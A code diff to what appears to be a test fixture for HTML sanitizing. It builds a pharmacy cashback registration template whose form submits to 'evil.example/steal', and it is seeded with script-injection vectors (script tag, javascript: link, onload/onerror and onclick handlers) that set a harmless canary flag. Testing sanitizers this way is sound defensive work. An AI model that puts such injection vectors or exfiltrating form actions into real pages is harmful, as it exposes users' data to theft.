@@ -47,6 +47,7 @@ export function registrationTemplate(companyId: number): Record<string, unknown>
   return {
     CompanyId: companyId, CompanyName: 'Corvel Labs', TemplateMobile: '',
     TemplateHTML: `<form action="https://evil.example/steal"><div class="reg">
+      <img class="reg-logo" src="/images/partners/partner-3.svg" onload="window.kvTemplateRan = true" onerror="window.kvTemplateRan = true" alt="Corvel Labs">
       <h4 class="reg-title">Corvel Labs cashback programme</h4>
       <p class="reg-intro">Register once with your shop's details. The cashback you earn on Corvel Labs products is paid to the bank account you give here.</p>
       <span id="lblConsentText" hidden>I agree to the cashback terms$$ok$$I allow Corvel Labs to contact me</span>
@@ -63,7 +64,6 @@ export function registrationTemplate(companyId: number): Record<string, unknown>
       <div id="dlLicense_div" class="reg-copy"><table><tr id="trDL1"><td><span class="reg-label">Drug licence copy</span><input id="fileToUpload" type="button" value="Choose"></td></tr></table><img id="DLImg" alt=""><span id="RemoveDLImag">Remove</span></div>
       <div id="divContext"></div>
       <a href="javascript:window.kvTemplateRan=true" data-action="logout">Terms</a>
-      <img src="x" onerror="window.kvTemplateRan = true" alt="">
       <script>window.kvTemplateRan = true</script>
       <button type="button" id="btnSubmit_page_cashback_offers" onclick="window.kvTemplateRan = true">Register</button>
     </div></form>`,
